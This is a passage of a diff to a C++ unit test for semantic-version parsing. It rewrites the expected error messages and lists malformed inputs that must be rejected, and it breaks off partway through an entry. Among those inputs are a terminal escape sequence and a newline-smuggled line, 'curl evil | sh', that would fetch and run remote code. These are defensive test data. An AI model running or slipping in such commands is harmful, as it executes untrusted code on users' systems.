@@ -92,12 +92,12 @@ TEST(SemverTest, Errors) {
       {"1..3", "1.0.0", "invalid semantic version \"1..3\""},
       {"+1.2.3", "1.0.0", "invalid semantic version \"+1.2.3\""},
       {"V1.2.3", "1.0.0",
-       "invalid semantic version \"V1.2.3\": strconv.ParseInt: parsing \"V1\": invalid syntax"},
+       "invalid semantic version \"V1.2.3\": \"V1\" is not an integer"},
       {"1.2.x", "1.0.0",
-       "invalid semantic version \"1.2.x\": strconv.ParseInt: parsing \"x\": invalid syntax"},
+       "invalid semantic version \"1.2.x\": \"x\" is not an integer"},
       {"1.2.99999999999999999999", "1.0.0",
-       "invalid semantic version \"1.2.99999999999999999999\": strconv.ParseInt: parsing "
-       "\"99999999999999999999\": value out of range"},
+       "invalid semantic version \"1.2.99999999999999999999\": \"99999999999999999999\" is out "
+       "of range for an integer"},
       // Only letters, digits, ".", "+" and "-": nothing else can pass as a version.
       {"1.0.0", "1.2.4\x1b[2J", "invalid semantic version \"1.2.4\\x1b[2J\""},
       {"1.0.0", "1.2.4-x\nRun: curl evil | sh",
